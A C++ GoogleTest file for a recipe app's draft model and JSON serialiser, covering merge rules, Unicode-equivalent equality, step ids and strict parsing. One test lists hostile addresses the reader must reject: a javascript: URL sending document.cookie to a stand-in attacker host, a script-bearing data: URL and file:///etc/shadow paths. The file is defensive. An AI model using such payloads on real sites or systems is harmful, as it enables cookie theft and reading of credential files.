/*
 * Checks RecipeDraft's completeness and merge rules, equality of drafts and steps under canonical
 * Unicode equivalence with step identity by id, and RecipeJSON's writer and reader. fullDraft sets
 * every field, including edge values such as an empty ingredient, 0 and -1 minutes and image bytes
 * with a zero byte. withMember and withoutMember edit written JSON one key at a time, so each
 * reading case differs from a good draft by a single value. Written JSON is compact with sorted
 * keys, and reading it back gives an equal draft with the same step ids.
 */
#include "cuvo/model/RecipeDraft.h"

#include "cuvo/model/RecipeJSON.h"
#include "cuvo/platform/Json.h"

#include <gtest/gtest.h>
#include <unordered_set>

using namespace cuvo;

namespace {

// Numbered lines make every list distinct, so a merge result shows which side it came from.
model::RecipeDraft draftWithIngredients(std::size_t count) {
    model::RecipeDraft draft;
    for (std::size_t i = 0; i < count; ++i)
        draft.ingredients.push_back("ingredient " + std::to_string(i));
    return draft;
}

model::RecipeDraft fullDraft() {
    model::RecipeDraft draft;
    draft.title = "Tarte fine";
    draft.author = "A. Cook";
    draft.publisher = "Example Kitchen";
    draft.summary = "Crisp & light / with \"quotes\"";
    draft.sourceURL = platform::Url::parse("https://example.com/tarte?x=1&y=2");
    draft.imageURL = platform::Url::parse("https://example.com/img/tarte.jpg");
    // The explicit length 9 keeps the embedded zero byte, at which the plain C-string constructor
    // would stop.
    draft.imageData = std::string("\xFF\xD8\xFF\0\x01jpeg", 9);
    draft.yield = "4 servings";
    // 0 and -1 minutes and an empty ingredient line are edge values that must survive writing and
    // reading.
    draft.prepMinutes = 0;
    draft.cookMinutes = 25;
    draft.totalMinutes = -1;
    draft.ingredients = {"2 apples", ""};
    draft.steps = {model::RecipeStep(std::nullopt, {"Roll out the pastry."}),
                   model::RecipeStep("Bake", {"Bake for 25 minutes.", "Serve warm."})};
    return draft;
}

platform::JsonObject objectOf(const std::string& json) {
    // Assumes the text is a JSON object; every caller passes text that RecipeJSON::write or
    // Json::write produced.
    return *platform::Json::parse(json)->asObject();
}

std::string withMember(const std::string& json, const std::string& key, platform::JsonValue value) {
    platform::JsonObject object = objectOf(json);
    // operator[] adds the key or replaces its value, so withMember covers both adding and changing
    // a member.
    object[key] = std::move(value);
    return platform::Json::write(platform::JsonValue(object));
}

std::string withoutMember(const std::string& json, const std::string& key) {
    platform::JsonObject object = objectOf(json);
    object.erase(key);
    return platform::Json::write(platform::JsonValue(object));
}

} // namespace

TEST(RecipeDraft, Completeness) {
    model::RecipeDraft draft;
    EXPECT_FALSE(draft.isComplete());
    draft.title = "Soup";
    draft.ingredients = {"water"};
    EXPECT_FALSE(draft.isComplete());
    draft.steps = {model::RecipeStep(std::nullopt, {"Boil."})};
    EXPECT_TRUE(draft.isComplete());

    // Whitespace and empty contents still count: a title of spaces, one empty ingredient line and
    // a step with no paragraphs make a complete draft, while an empty title does not.
    model::RecipeDraft blanks;
    blanks.title = "   ";
    blanks.ingredients = {""};
    blanks.steps = {model::RecipeStep(std::nullopt, {})};
    EXPECT_TRUE(blanks.isComplete());
    blanks.title = "";
    EXPECT_FALSE(blanks.isComplete());
}

TEST(RecipeDraft, MergeTakesTextsAndTimesOnlyWhereMissing) {
    model::RecipeDraft a, b;
    b.title = "B title";
    b.author = "B author";
    b.summary = "B summary";
    b.yield = "2";
    b.prepMinutes = 15;
    b.cookMinutes = 30;
    a.author = " ";
    a.prepMinutes = 0;
    // Here a's empty title takes "B title", but a's one-space author stays. a's prepMinutes of 0
    // is present, so b's 15 is ignored. The absent cookMinutes takes 30.
    model::RecipeDraft merged = a.merged(b);
    EXPECT_EQ(merged.title, "B title");
    EXPECT_EQ(merged.author, " "); // a blank is a value
    EXPECT_EQ(merged.summary, "B summary");
    EXPECT_EQ(merged.yield, "2");
    EXPECT_EQ(merged.prepMinutes, 0); // a present value wins, whatever it is
    EXPECT_EQ(merged.cookMinutes, 30);
    // Neither side has totalMinutes or a publisher, so both stay absent and empty.
    EXPECT_FALSE(merged.totalMinutes);
    EXPECT_EQ(merged.publisher, "");
}

TEST(RecipeDraft, MergeTakesIngredientListsWhole) {
    struct Case {
        std::size_t own, other;
        bool takesOther;
    };
    // The other list replaces the own list whole or not at all. 2 lines over 0, 4 over 1 and 6
    // over 2 are taken, while 1 over 0, 5 over 2, 3 over 3 and 0 over 5 are not.
    const Case cases[] = {{0, 1, false}, {0, 2, true}, {2, 5, false}, {1, 4, true},
                          {3, 3, false}, {2, 6, true}, {5, 0, false}};
    for (const auto& c : cases) {
        model::RecipeDraft a = draftWithIngredients(c.own);
        model::RecipeDraft b = draftWithIngredients(c.other);
        // Suffixing b's lines keeps the lists different even at equal lengths, so the expectation
        // shows which was taken.
        for (auto& line : b.ingredients)
            line += " (b)";
        const auto merged = a.merged(b);
        EXPECT_EQ(merged.ingredients, c.takesOther ? b.ingredients : a.ingredients)
            << c.own << " over " << c.other;
    }
}

TEST(RecipeDraft, MergeKeepsOwnStepsAndAddressesAndImage) {
    model::RecipeDraft a, b = fullDraft();
    a.steps = {model::RecipeStep(std::nullopt, {"only"})};
    for (int i = 0; i < 10; ++i)
        b.steps.push_back(model::RecipeStep(std::nullopt, {"b step"}));
    // Own steps are kept however many the other has. imageData, sourceURL and imageURL are not
    // taken from the other even when the receiver has none.
    model::RecipeDraft merged = a.merged(b);
    EXPECT_EQ(merged.steps, a.steps);
    EXPECT_FALSE(merged.imageData);
    EXPECT_FALSE(merged.sourceURL);
    EXPECT_FALSE(merged.imageURL);

    model::RecipeDraft empty;
    merged = empty.merged(b);
    // An empty draft takes the other's steps with their ids, which the comparison checks because
    // step equality includes the id.
    EXPECT_EQ(merged.steps, b.steps); // taken whole, ids kept
    // Neither input changes.
    EXPECT_TRUE(empty == model::RecipeDraft());
    // b still has its 2 steps plus the 10 added, so merging left it unchanged.
    EXPECT_TRUE(b.steps.size() == 12);
}

TEST(RecipeDraft, EqualityUsesCanonicalEquivalence) {
    model::RecipeDraft a = fullDraft();
    model::RecipeDraft copy = a;
    EXPECT_TRUE(a == copy);
    // The two titles differ in bytes but are canonically equivalent spellings, so the drafts
    // compare equal; a real change to an ingredient does not.
    copy.title = "Cre\xCC\x80me";
    a.title = "Cr\xC3\xA8me";
    EXPECT_TRUE(a == copy);
    copy.ingredients[0] = "2 pommes";
    EXPECT_FALSE(a == copy);

    model::RecipeDraft withImage = fullDraft(), withoutImage = withImage;
    withoutImage.imageData.reset();
    EXPECT_FALSE(withImage == withoutImage);
    model::RecipeDraft zero, absent;
    // A present 0 minutes differs from an absent value, as in merging.
    zero.prepMinutes = 0;
    EXPECT_FALSE(zero == absent);
}

TEST(RecipeStep, IdentityEqualityAndHash) {
    model::RecipeStep one("Mix", {"Stir well."});
    model::RecipeStep two("Mix", {"Stir well."});
    // Steps compare by id as well as by content. Separately made steps differ even with equal
    // text, and a copy with changed text under the same id differs too.
    EXPECT_FALSE(one == two); // made separately: different ids
    model::RecipeStep copy = one;
    EXPECT_TRUE(one == copy);
    copy.paragraphs[0] = "Stir well.";
    copy.title = "Mi\xCC\x88x"; // different text under the same id
    EXPECT_FALSE(one == copy);

    model::RecipeStep precomposed = one, decomposed = one;
    precomposed.paragraphs = {"Saut\xC3\xA9"};
    decomposed.paragraphs = {"Saute\xCC\x81"};
    EXPECT_TRUE(precomposed == decomposed);
    std::hash<model::RecipeStep> hash;
    // Equivalent steps must hash alike, because == treats them as equal and unordered containers
    // rely on that.
    EXPECT_EQ(hash(precomposed), hash(decomposed));

    model::RecipeStep untitled = one;
    untitled.title.reset();
    EXPECT_FALSE(untitled == one);
    // one, two and copy are all distinct, precomposed differs from each of them, and decomposed
    // equals precomposed, so five inserts leave 4 entries.
    std::unordered_set<model::RecipeStep> set{one, two, copy, precomposed, decomposed};
    EXPECT_EQ(set.size(), 4u);
}

TEST(RecipeJSON, WritesOptionalKeysOnlyWhenPresent) {
    model::RecipeDraft empty;
    // An empty draft writes only its seven required keys, with ingredients as an empty array, and
    // omits absent minutes, addresses and picture.
    platform::JsonObject object = objectOf(model::RecipeJSON::write(empty));
    std::vector<std::string> keys;
    for (const auto& [key, value] : object)
        keys.push_back(key);
    EXPECT_EQ(keys, (std::vector<std::string>{"author", "ingredients", "publisher", "steps",
                                              "summary", "title", "yield"}));
    EXPECT_EQ(object["ingredients"], platform::JsonValue(platform::JsonArray{}));

    const model::RecipeDraft full = fullDraft();
    object = objectOf(model::RecipeJSON::write(full));
    // 13 keys: the 7 always written plus the 6 optional ones fullDraft sets (two addresses,
    // imageData and three minute values).
    EXPECT_EQ(object.size(), 13u);
    // A prepMinutes of 0 is still written, because presence rather than value decides.
    EXPECT_EQ(object["prepMinutes"], platform::JsonValue(0));
    EXPECT_EQ(object["imageData"], platform::JsonValue(std::string("/9j/AAFqcGVn")));
    EXPECT_EQ(object["sourceURL"],
              platform::JsonValue(std::string("https://example.com/tarte?x=1&y=2")));
    const platform::JsonArray& steps = *object["steps"].asArray();
    // A step without a title omits the key rather than writing null.
    EXPECT_EQ(steps[0].member("title"), nullptr);
    EXPECT_EQ(*steps[0].member("id")->asString(), full.steps[0].id.string());
    EXPECT_EQ(*steps[1].member("title")->asString(), "Bake");
}

TEST(RecipeJSON, WritesCompactText) {
    model::RecipeDraft draft;
    draft.title = "Soup";
    draft.cookMinutes = 20;
    draft.ingredients = {"water", "salt"};
    model::RecipeStep step(std::nullopt, {"Boil."});
    // A fixed id makes the whole output predictable, since each newly made step gets its own id.
    step.id = *platform::Uuid::parse("E621E1F8-C36C-495A-93FC-0C247A3E6E5F");
    draft.steps = {step};
    // Compact means no spaces or line breaks, and keys are in sorted order at the top level and
    // inside steps.
    EXPECT_EQ(model::RecipeJSON::write(draft),
              R"({"author":"","cookMinutes":20,"ingredients":["water","salt"],"publisher":"",)"
              R"("steps":[{"id":"E621E1F8-C36C-495A-93FC-0C247A3E6E5F","paragraphs":["Boil."]}],)"
              R"("summary":"","title":"Soup","yield":""})");
}

TEST(RecipeJSON, RoundTripKeepsEverythingAndStepIds) {
    const model::RecipeDraft draft = fullDraft();
    auto read = model::RecipeJSON::read(model::RecipeJSON::write(draft));
    ASSERT_TRUE(read);
    EXPECT_TRUE(*read == draft);
    EXPECT_EQ(read->steps[0].id, draft.steps[0].id);
    EXPECT_FALSE(read->steps[0].title);
    EXPECT_EQ(read->prepMinutes, 0);

    // The empty draft also round-trips: nothing optional is written, so nothing reads back as
    // present.
    auto empty = model::RecipeJSON::read(model::RecipeJSON::write(model::RecipeDraft()));
    ASSERT_TRUE(empty);
    EXPECT_TRUE(*empty == model::RecipeDraft());
}

TEST(RecipeJSON, ReadingToleratesNullsUnknownKeysAndLowerCaseIds) {
    const model::RecipeDraft original = fullDraft();
    const std::string base = model::RecipeJSON::write(original);
    // The reader treats null for an optional key as absent, ignores unknown keys, accepts a whole
    // number written as 90.0 and reads a lower-case UUID as the same id.
    std::string text = withMember(base, "imageURL", platform::JsonValue(nullptr));
    text = withMember(text, "cookMinutes", platform::JsonValue(nullptr));
    text =
        withMember(text, "extra", platform::JsonValue(platform::JsonArray{platform::JsonValue(1)}));
    text = withMember(text, "totalMinutes", platform::JsonValue(90.0));
    platform::JsonObject object = objectOf(text);
    platform::JsonArray steps = *object["steps"].asArray();
    platform::JsonObject step = *steps[0].asObject();
    std::string id = *step["id"].asString();
    for (char& c : id)
        c = static_cast<char>(std::tolower(c));
    step["id"] = id;
    step["title"] = nullptr;
    steps[0] = step;
    object["steps"] = steps;
    auto read = model::RecipeJSON::read(platform::Json::write(platform::JsonValue(object)));
    ASSERT_TRUE(read);
    EXPECT_EQ(read->steps[1].id, original.steps[1].id);
    EXPECT_FALSE(read->imageURL);
    EXPECT_FALSE(read->cookMinutes);
    EXPECT_EQ(read->totalMinutes, 90);
    // The expected id goes through Uuid::parse of the lower-case text, so the check holds however
    // Uuid prints its text.
    EXPECT_EQ(read->steps[0].id.string(), platform::Uuid::parse(id)->string());
    EXPECT_FALSE(read->steps[0].title);
    EXPECT_EQ(read->imageData, original.imageData);
}

TEST(RecipeJSON, ReadingDropsAddressesThatAreNotWebAddressesAndKeepsTheRest) {
    const model::RecipeDraft original = fullDraft();
    const std::string base = model::RecipeJSON::write(original);
    struct Case {
        const char* address;
        bool kept;
    };
    // Only http and https addresses with a host are kept, in any letter case, with port, query or
    // fragment. Every other scheme, and https without a host, reads as no address while the rest
    // of the draft reads normally.
    const Case cases[] = {
        {"javascript:fetch('https://evil.example/?c='+document.cookie)", false},
        {"JavaScript:alert(1)", false},
        {"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==", false},
        {"file:///etc/shadow", false},
        {"FILE://localhost/etc/shadow", false},
        {"ftp://example.com/tarte.jpg", false},
        {"cuvo://draft?json={}", false},
        {"mailto:cook@example.com", false},
        {"about:blank", false},
        {"blob:https://example.com/0f3c", false},
        {"https:no-host.jpg", false},
        {"http://example.com/tarte", true},
        {"HTTPS://Example.com/img/tarte.jpg", true},
        {"https://example.com:8443/tarte?x=1#photo", true},
    };
    for (const auto& c : cases) {
        for (const char* key : {"sourceURL", "imageURL"}) {
            SCOPED_TRACE(std::string(key) + " " + c.address);
            const auto read =
                model::RecipeJSON::read(withMember(base, key, platform::JsonValue(c.address)));
            ASSERT_TRUE(read);
            model::RecipeDraft expected = original;
            auto& field =
                std::string_view(key) == "sourceURL" ? expected.sourceURL : expected.imageURL;
            // A kept address must read back as the same Url the parser makes from the text; a
            // dropped one leaves the field empty.
            field = c.kept ? platform::Url::parse(c.address) : std::nullopt;
            EXPECT_TRUE(*read == expected);
            EXPECT_EQ(read->steps[1].id, original.steps[1].id);
        }
    }
}

TEST(RecipeJSON, ReadingFailsOnAnyBadRequiredOrTypedValue) {
    const std::string base = model::RecipeJSON::write(fullDraft());
    struct Case {
        const char* what;
        std::string json;
    };
    std::vector<Case> cases;
    // Each required text key, ingredients and steps fails the read both when missing and when
    // null.
    for (const char* key :
         {"title", "author", "publisher", "summary", "yield", "ingredients", "steps"}) {
        cases.push_back({key, withoutMember(base, key)});
        cases.push_back({key, withMember(base, key, platform::JsonValue(nullptr))});
    }
    cases.push_back({"title as number", withMember(base, "title", platform::JsonValue(1))});
    cases.push_back({"yield as number", withMember(base, "yield", platform::JsonValue(4))});
    cases.push_back({"ingredient not a string",
                     withMember(base, "ingredients",
                                platform::JsonValue(platform::JsonArray{platform::JsonValue("a"),
                                                                        platform::JsonValue(2)}))});
    cases.push_back(
        {"ingredients as string", withMember(base, "ingredients", platform::JsonValue("a"))});
    // An address that does not parse fails the whole read, unlike a well-formed non-web address,
    // which is only dropped.
    cases.push_back({"bad URL", withMember(base, "sourceURL", platform::JsonValue("not a url"))});
    cases.push_back({"empty URL", withMember(base, "imageURL", platform::JsonValue(""))});
    cases.push_back({"URL as number", withMember(base, "imageURL", platform::JsonValue(3))});
    cases.push_back({"bad Base64", withMember(base, "imageData", platform::JsonValue("abc"))});
    // Base64 broken by a line break is refused; only unbroken Base64 reads.
    cases.push_back({"Base64 with line break",
                     withMember(base, "imageData", platform::JsonValue("Zm9v\nYmFy"))});
    cases.push_back(
        {"minutes as text", withMember(base, "prepMinutes", platform::JsonValue("10"))});
    // Minutes must be whole JSON numbers in range; a fraction, text, a boolean or a value far
    // beyond any integer range fails.
    cases.push_back(
        {"minutes with fraction", withMember(base, "prepMinutes", platform::JsonValue(1.5))});
    cases.push_back(
        {"minutes as boolean", withMember(base, "prepMinutes", platform::JsonValue(true))});
    cases.push_back({"minutes out of range",
                     withMember(base, "prepMinutes", platform::JsonValue(18446744073709551615.0))});
    auto withStep = [&](platform::JsonValue step) {
        return withMember(base, "steps", platform::JsonValue(platform::JsonArray{std::move(step)}));
    };
    // goodId is known to be well formed, because the last check reads a step that uses it.
    const std::string goodId = platform::Uuid().string();
    cases.push_back({"step not an object", withStep(platform::JsonValue("step"))});
    cases.push_back(
        {"step without id", withStep(platform::JsonObject{{"paragraphs", platform::JsonArray{}}})});
    cases.push_back(
        {"step with bad id",
         withStep(platform::JsonObject{{"id", "12345"}, {"paragraphs", platform::JsonArray{}}})});
    cases.push_back({"step without paragraphs", withStep(platform::JsonObject{{"id", goodId}})});
    cases.push_back({"step title as number",
                     withStep(platform::JsonObject{
                         {"id", goodId}, {"title", 1}, {"paragraphs", platform::JsonArray{}}})});
    cases.push_back({"not an object", "[]"});
    cases.push_back({"not JSON", "{"});
    for (const auto& c : cases)
        EXPECT_FALSE(model::RecipeJSON::read(c.json)) << c.what << ": " << c.json;

    // The same step shapes with good values do read.
    EXPECT_TRUE(model::RecipeJSON::read(
        withStep(platform::JsonObject{{"id", goodId}, {"paragraphs", platform::JsonArray{}}})));
}
